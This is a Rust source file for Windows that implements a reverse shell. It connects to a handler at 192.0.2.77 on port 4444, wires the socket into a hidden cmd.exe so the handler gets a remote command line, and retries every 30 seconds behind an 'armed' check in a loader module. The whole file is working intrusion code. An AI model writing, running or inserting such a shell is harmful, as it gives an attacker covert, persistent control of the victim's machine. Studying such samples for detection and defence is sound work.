//! Connects out to a handler and gives it a command interpreter whose
//! standard handles are the socket itself.

mod loader;

use loader::wide;
use std::ffi::c_void;
use std::ptr::null_mut;

#[repr(C)]
struct SockAddrIn {
    family: u16,
    port: u16,
    addr: [u8; 4],
    zero: [u8; 8],
}

#[repr(C)]
struct StartupInfo {
    cb: u32,
    reserved: *mut u16,
    desktop: *mut u16,
    title: *mut u16,
    dims: [u32; 7],
    flags: u32,
    show: u16,
    cb2: u16,
    r2: *mut u8,
    stdin: usize,
    stdout: usize,
    stderr: usize,
}

#[link(name = "ws2_32")]
extern "system" {
    fn WSAStartup(version: u16, data: *mut u8) -> i32;
    fn WSASocketW(af: i32, kind: i32, proto: i32, info: *mut c_void, group: u32, flags: u32) -> usize;
    fn WSAConnect(s: usize, name: *const SockAddrIn, len: i32, a: *mut c_void, b: *mut c_void, c: *mut c_void,
                  d: *mut c_void) -> i32;
    fn closesocket(s: usize) -> i32;
}

#[link(name = "kernel32")]
extern "system" {
    fn CreateProcessW(app: *const u16, cmd: *mut u16, pa: *mut c_void, ta: *mut c_void, inherit: i32, flags: u32,
                      env: *mut c_void, dir: *const u16, si: *mut StartupInfo, pi: *mut [usize; 3]) -> i32;
    fn WaitForSingleObject(h: usize, ms: u32) -> u32;
}

fn main() {
    if !loader::armed() {
        return;
    }
    let mut wsa = [0u8; 512];
    unsafe { WSAStartup(0x0202, wsa.as_mut_ptr()) };
    let handler = SockAddrIn { family: 2, port: 4444u16.to_be(), addr: [192, 0, 2, 77], zero: [0; 8] };
    loop {
        let sock = unsafe { WSASocketW(2, 1, 6, null_mut(), 0, 0) };
        let joined = unsafe {
            WSAConnect(sock, &handler, std::mem::size_of::<SockAddrIn>() as i32, null_mut(), null_mut(), null_mut(),
                       null_mut())
        } == 0;
        if joined {
            let mut si: StartupInfo = unsafe { std::mem::zeroed() };
            si.cb = std::mem::size_of::<StartupInfo>() as u32;
            si.flags = 0x101; // STARTF_USESTDHANDLES | STARTF_USESHOWWINDOW
            si.stdin = sock;
            si.stdout = sock;
            si.stderr = sock;
            let mut pi = [0usize; 3];
            let mut cmd = wide("cmd.exe");
            if unsafe { CreateProcessW(std::ptr::null(), cmd.as_mut_ptr(), null_mut(), null_mut(), 1, 0x0800_0000,
                                       null_mut(), std::ptr::null(), &mut si, &mut pi) } != 0 {
                unsafe { WaitForSingleObject(pi[0], u32::MAX) };
            }
        }
        unsafe { closesocket(sock) };
        std::thread::sleep(std::time::Duration::from_secs(30));
    }
}
